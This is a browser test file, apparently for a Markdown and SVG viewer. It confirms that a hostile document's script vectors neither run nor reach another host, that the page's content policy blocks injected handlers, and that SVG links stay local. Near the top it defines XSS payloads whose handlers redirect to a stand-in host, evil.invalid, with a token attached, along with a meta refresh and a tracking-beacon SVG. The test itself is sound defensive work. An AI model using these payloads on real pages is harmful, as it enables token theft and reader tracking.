// The page against hostile documents: a Markdown file full of script vectors is shown and
// printed without any of them running or anything leaving the page; the page's own policy
// refuses an injected handler; an SVG link goes through the page's link handling.
import assert from "node:assert/strict";
import fs from "node:fs";
import path from "node:path";
import { describe, it } from "node:test";
import { booted, openPage, suite } from "./browser.mjs";

// Every handler records its name in the page's window; the refresh would leave for another host.
const ran = name => `top.__pwned=(top.__pwned||[]).concat('${name}');top.location='http://evil.invalid/${name}?'+TOKEN`;
const HOSTILE = `# Hostile

<details open ontoggle="${ran("details")}"><summary>more</summary>hidden</details>

<svg width="20" height="20"><image href="nope.png" onerror="${ran("svg-image")}"/></svg>

<video src="nope.mp4" onerror="${ran("video")}"></video>

<iframe onload="${ran("iframe")}"></iframe>

<style onload="${ran("style")}">p{margin:1em 0}</style>

<input type="image" src="nope.png" onerror="${ran("input")}">

<img src="nope.png" onerror="${ran("img")}">

<meta http-equiv="refresh" content="0;url=http://evil.invalid/refresh">

The end of the hostile text.
`;

const SVG_LINK = `# Picture links

<svg width="200" height="40"><a xlink:href="other.md"><text x="5" y="20">to other</text></a></svg>
`;

// Opened on its own (a raw link copied into a tab), an SVG must not tell anyone it was opened.
const BEACON_SVG = `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40">
<image href="http://evil.invalid/beacon.png" width="40" height="40"/>
<style>@import url("http://evil.invalid/beacon.css");</style>
</svg>
`;

const S = suite(dir => {
  fs.writeFileSync(path.join(dir, "beacon.svg"), BEACON_SVG);
  fs.writeFileSync(path.join(dir, "hostile.md"), HOSTILE);
  fs.writeFileSync(path.join(dir, "svglink.md"), SVG_LINK);
  fs.writeFileSync(path.join(dir, "other.md"), "# Other\n");
});

// Counts print() calls of the print frame: the page reaches that window through the frame
// element, since no script runs inside it.
const init = () => {
  window.__printed = 0;
  window.print = () => { window.__printed++; };
  const d = Object.getOwnPropertyDescriptor(HTMLIFrameElement.prototype, "contentWindow");
  Object.defineProperty(HTMLIFrameElement.prototype, "contentWindow", {
    configurable: true,
    get() {
      const w = d.get.call(this);
      if (w && this.classList.contains("pdoc")) try { w.print = () => { window.__framePrinted = (window.__framePrinted || 0) + 1; }; } catch (e) { /* not reachable */ }
      return w;
    },
  });
};

// Refuses every request of `o`'s context for another origin, listing it in the array returned.
async function refuseAway(o) {
  const away = [];
  await o.context.route("**/*", route => {
    const u = new URL(route.request().url());
    if (u.origin === S.kiv.origin) return route.continue();
    away.push(u.href);
    return route.abort();
  });
  return away;
}

// Opens a page that records every request for another origin and refuses it.
async function open(file) {
  const o = await openPage(S.browser, null, { init });
  const away = await refuseAway(o);
  await o.page.goto(S.kiv.pageUrl(path.join(S.dir, file)));
  await booted(o.page);
  await o.page.waitForFunction(() => {
    const f = document.querySelector(".tv:not([hidden]) iframe.doc");
    return !!(f && f.contentDocument && f.contentDocument.querySelector("h1"));
  }, null, { timeout: 60000 });
  return { ...o, away };
}

describe("a hostile Markdown file", () => {
  it("prints through a frame without scripts: no vector runs and nothing leaves the page", async () => {
    const { page, away, errors, close } = await open("hostile.md");
    try {
      await page.evaluate(() => __kivCmd("print"));
      await page.waitForFunction(() => window.__framePrinted === 1, null, { timeout: 60000 });
      const got = await page.evaluate(() => {
        const f = document.querySelector("iframe.pdoc");
        const d = f.contentDocument;
        return {
          sandbox: f.getAttribute("sandbox"),
          text: d.body.textContent.includes("The end of the hostile text."),
          vectors: ["details[ontoggle]", "svg image[onerror]", "video[onerror]", "iframe[onload]", "style[onload]", "input[onerror]", "img[onerror]", "meta[http-equiv=refresh]"].map(s => d.querySelectorAll(s).length),
          light: getComputedStyle(d.body).backgroundColor,
          area: document.querySelector("#printv").childElementCount,
          pagePrinted: window.__printed,
        };
      });
      assert.equal(got.sandbox, "allow-same-origin allow-modals", "no allow-scripts");
      assert.ok(got.text, "the print frame holds the document");
      assert.deepEqual(got.vectors, [1, 1, 1, 1, 1, 1, 1, 1], "every vector is in the copy");
      assert.equal(got.light, "rgb(255, 255, 255)");
      assert.equal(got.area, 0, "no document markup in the page's own print area");
      assert.equal(got.pagePrinted, 0);
      // Give the vectors their chance: a second print, then wait for the page to settle.
      await page.evaluate(() => __kivCmd("print"));
      await page.waitForFunction(() => window.__framePrinted === 2, null, { timeout: 60000 });
      await page.waitForFunction(() => [...document.querySelector("iframe.pdoc").contentDocument.images].every(i => i.complete));
      assert.equal(await page.evaluate(() => window.__pwned), undefined, "no handler ran");
      assert.deepEqual(away, [], "no request left the page");
      assert.equal(new URL(page.url()).origin, S.kiv.origin);
      assert.deepEqual(errors, []);
    } finally { await close(); }
  });

  it("cannot run a handler put into the page itself: the page's policy allows only its own script", async () => {
    const { page, away, close } = await open("hostile.md");
    try {
      const got = await page.evaluate(() => new Promise(resolve => {
        // The violation report may come after the image's error event: wait for it (60 s at most).
        const seen = [], done = () => resolve({ pwned: window.__pwned, seen });
        document.addEventListener("securitypolicyviolation", e => {
          seen.push(e.violatedDirective);
          if (e.violatedDirective.startsWith("script-src")) setTimeout(done);
        });
        setTimeout(done, 60000);
        const box = document.createElement("div");
        box.innerHTML = '<img src="/nope.png" onerror="window.__pwned=1">';
        document.body.append(box);
      }));
      assert.equal(got.pwned, undefined);
      assert.ok(got.seen.some(d => d.startsWith("script-src")), JSON.stringify(got.seen));
      assert.deepEqual(away, []);
    } finally { await close(); }
  });
});

describe("an SVG file opened outside the page", () => {
  it("fetches nothing: its external image and style sheet are never asked for", async () => {
    const o = await openPage(S.browser, null);
    const away = await refuseAway(o);
    try {
      const raw = `${S.kiv.origin}/api/raw?` + new URLSearchParams({ t: S.kiv.token, p: path.join(S.dir, "beacon.svg") });
      const r = await o.page.goto(raw);
      assert.equal(r.status(), 200);
      assert.equal(await o.page.evaluate(() => document.documentElement.localName), "svg");
      assert.deepEqual(away, []);
    } finally { await o.close(); }
  });
});

describe("an SVG link in a document", () => {
  it("opens its local target in a tab like any link; the document stays", async () => {
    const { page, close } = await open("svglink.md");
    try {
      const doc = page.frameLocator(".tv:not([hidden]) iframe.doc");
      await doc.locator("text", { hasText: "to other" }).click();
      await page.waitForFunction(p => kiv.activeTab().meta && kiv.activeTab().meta.path === p, path.join(S.dir, "other.md"));
      await page.evaluate(() => kiv.activate(kiv.state.tabs[0]));
      const shown = await page.evaluate(() => document.querySelector(".tv:not([hidden]) iframe.doc").contentDocument.body.textContent);
      assert.match(shown, /Picture links/);
    } finally { await close(); }
  });
});
